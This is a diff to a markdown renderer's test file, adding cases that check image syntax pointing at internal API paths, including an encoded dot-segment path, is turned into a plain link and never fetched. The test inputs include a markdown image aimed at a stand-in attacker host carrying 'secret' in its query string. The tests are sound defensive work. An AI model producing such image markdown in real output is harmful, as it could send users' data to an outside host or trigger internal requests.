@@ -43,6 +43,8 @@ const CASES: Case[] = [
     expect: `<p><span class="inline-image-wrap"><a href="/uploads/**x**@Claude.png" ${TAB}><img src="/uploads/**x**@Claude.png" alt="**a** @Claude" loading="lazy"></a></span></p>`,
   },
   { name: "remote image is a link, never fetched", input: "![leak](https://evil.example/p?d=secret)", expect: `<p><a class="remote-image-link" href="https://evil.example/p?d=secret" ${TAB}>leak</a></p>` },
+  { name: "an API address is never fetched as an image", input: "![scan](/api/radar/scan)", expect: `<p><a class="remote-image-link" href="/api/radar/scan" ${TAB}>scan</a></p>` },
+  { name: "an API address reached through dot segments is a link too", input: "![](/generated/%2e%2e/api/radar/scan)", expect: `<p><a class="remote-image-link" href="/generated/%2e%2e/api/radar/scan" ${TAB}>/generated/%2e%2e/api/radar/scan</a></p>` },
   { name: "protocol-relative image counts as remote", input: "![](//evil.example/x.png)", expect: `<p><a class="remote-image-link" href="//evil.example/x.png" ${TAB}>//evil.example/x.png</a></p>` },
   {
     name: "an image inside a link's address is never put into that address",
